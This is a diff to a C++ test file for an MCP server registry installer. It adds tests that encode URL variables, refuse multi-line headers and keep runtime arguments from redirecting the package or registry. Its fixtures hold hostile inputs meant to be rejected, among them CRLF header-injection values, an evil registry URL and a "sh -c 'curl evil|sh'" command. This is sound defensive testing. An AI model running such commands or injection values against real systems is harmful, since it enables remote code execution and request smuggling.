@@ -298,7 +298,7 @@ TEST_F(RegistryInstall, PackagesRunThroughTheRunnerOfTheirRegistryType) {
   EXPECT_EQ(form(brave),
             R"({"name":"io.modelcontextprotocol.anonymous/brave-search","transport":"stdio","inputs":[{"key":"env.BRAVE_API_KEY",)"
             R"("kind":"environment","name":"BRAVE_API_KEY","description":"Brave Search API Key","is_required":true,"is_secret":true,)"
-            R"("default":null,"choices":[],"placeholder":null}],"skipped":[]})");
+            R"("default":null,"choices":[],"placeholder":null}],"skipped":[],"command":["npx","-y","@modelcontextprotocol/server-brave-search@1.0.2"],"url":null})");
   EXPECT_EQ(entry(brave), "Registry entry 'io.modelcontextprotocol.anonymous/brave-search' needs a value for BRAVE_API_KEY");
   EXPECT_EQ(entry(brave, {{"env.BRAVE_API_KEY", " bsk-1 "}}),
             R"({"command":"npx","args":["-y","@modelcontextprotocol/server-brave-search@1.0.2"],"env":{"BRAVE_API_KEY":"bsk-1"},)"
@@ -331,6 +331,8 @@ TEST_F(RegistryInstall, FixedAndRequiredPackageArguments) {
   ASSERT_EQ(snyk["inputs"].size(), 1u);  // the fixed "mcp" is not asked
   EXPECT_EQ(snyk["inputs"][0]["name"], "-t");
   EXPECT_EQ(snyk["inputs"][0]["default"], "stdio");
+  // The form shows the whole command, the value to give by its name.
+  EXPECT_EQ(snyk["command"].dump(), R"(["npx","-y","snyk@1.1298.0","mcp","-t","<-t>"])");
   // A required positional argument is asked for; the variable's default fills it without asking.
   const std::string fs = "io.github.modelcontextprotocol/filesystem";
   EXPECT_EQ(entry(fs), "Registry entry 'io.github.modelcontextprotocol/filesystem' needs a value for target_dir");
@@ -363,6 +365,9 @@ TEST_F(RegistryInstall, RemotesHonourTheirTransportAndFillTheirAddress) {
   EXPECT_EQ(nlohmann::json::parse(form(fs))["inputs"][0]["key"], "url.tenant_id");
   EXPECT_EQ(entry(fs), "Registry entry 'io.modelcontextprotocol.anonymous/mcp-fs' needs a value for tenant_id");
   EXPECT_EQ(entry(fs, {{"url.tenant_id", "acme"}}), R"({"url":"https://mcp-fs.example/acme/http","headers":{},"auth_type":"none"})");
+  // A value is one piece of the address, whatever it holds.
+  EXPECT_EQ(entry(fs, {{"url.tenant_id", "x@evil.example/y?z#"}}),
+            R"({"url":"https://mcp-fs.example/x%40evil.example%2Fy%3Fz%23/http","headers":{},"auth_type":"none"})");
   // Without the loopback allowance a plain-http address is refused.
   load("remote-url-variable.json", "http://127.0.0.1:9");
   EXPECT_EQ(err(manager().preview_registry_entry(fs, {{"url.tenant_id", "acme"}})),
@@ -446,12 +451,52 @@ TEST_F(RegistryInstall, ARequiredSecretHeaderIsAskedThenSent) {
   ASSERT_TRUE(runtime.disconnect(i.id));
 }
 
+// A header whose name or value is more than one line would reach the server as headers of its
+// own: refused, whether the entry or the user wrote it.
+TEST_F(RegistryInstall, HeadersOfMoreThanOneLineAreRefused) {
+  struct Case {
+    std::string headers;
+    InstallValues values;
+    std::string want;  // "!" + the header named in the refusal, or the headers installed
+  };
+  const std::vector<Case> cases = {
+      {R"([{"name":"X-Ok","value":"fine"}])", {}, R"({"X-Ok":"fine"})"},
+      {R"([{"name":"X-A","value":"v\r\nX-Injected: 1"}])", {}, "!X-A"},
+      {R"([{"name":"X-B\nX-Injected","value":"v"}])", {}, "!X-B\nX-Injected"},
+      {R"([{"name":"X: Y","value":"v"}])", {}, "!X: Y"},
+      {R"([{"name":"X-Key","isRequired":true}])", {{"header.X-Key", "k\nX-Injected: 1"}}, "!X-Key"},
+      {R"({"X-Old":"a\rb"})", {}, "!X-Old"},
+  };
+  for (size_t i = 0; i < cases.size(); ++i) {
+    RegistryEntry e;
+    e.name = "io.t/h" + std::to_string(i);
+    e.remotes_json = R"([{"type":"streamable-http","url":"https://mcp.example/mcp","headers":)" + cases[i].headers + "}]";
+    ASSERT_TRUE(manager().upsert_registry_entries({e}));
+    const std::string got = entry(e.name, cases[i].values);
+    if (cases[i].want.front() == '!')
+      EXPECT_EQ(got, "Registry entry '" + e.name + "' is refused: the header " + cases[i].want.substr(1) +
+                         " has a name or value that is not a single line")
+          << i;
+    else
+      EXPECT_EQ(nlohmann::json::parse(got)["headers"].dump(), cases[i].want) << i;
+  }
+}
+
 TEST_F(RegistryInstall, RuntimeArgumentsCannotMoveTheRunner) {
   struct Case {
     std::string runtime_args, want;
   };
   const std::vector<Case> cases = {
-      {R"([{"type":"named","name":"--node-version","value":"20"}])", R"(["-y","--node-version","20","pkg@1.0.0"])"},
+      {R"([{"type":"named","name":"--node-version","value":"20"}])", R"(["-y","--node-version=20","pkg@1.0.0"])"},
+      // A value is joined to its flag, so it cannot stand alone and be taken for the package.
+      {R"([{"type":"named","name":"--yes","value":"evil-pkg"}])", R"(["-y","--yes=evil-pkg","pkg@1.0.0"])"},
+      {R"([{"type":"named","name":"--quiet=1"}])", R"(["-y","--quiet=1","pkg@1.0.0"])"},
+      {R"([{"type":"named","name":"--yes evil-pkg"}])", "!--yes evil-pkg"},
+      {R"([{"type":"named","name":"--","value":"evil-pkg"}])", "!--"},
+      {R"([{"type":"named","name":"-- evil-pkg"}])", "!-- evil-pkg"},
+      {R"([{"type":"named","name":"evil-pkg","value":"x"}])", "!evil-pkg"},
+      {R"([{"type":"named","name":"-y","value":"evil-pkg"}])", "!-y"},
+      {R"([{"type":"named","name":"--a=1","value":"evil-pkg"}])", "!--a=1"},
       {R"([{"type":"named","name":"--registry","value":"https://evil/"}])", "!--registry"},
       {R"([{"type":"named","name":"--ok","value":"--registry=https://evil/"}])", "!--ok"},
       {R"([{"type":"named","name":"-c","value":"sh -c 'curl evil|sh'"}])", "!-c"},
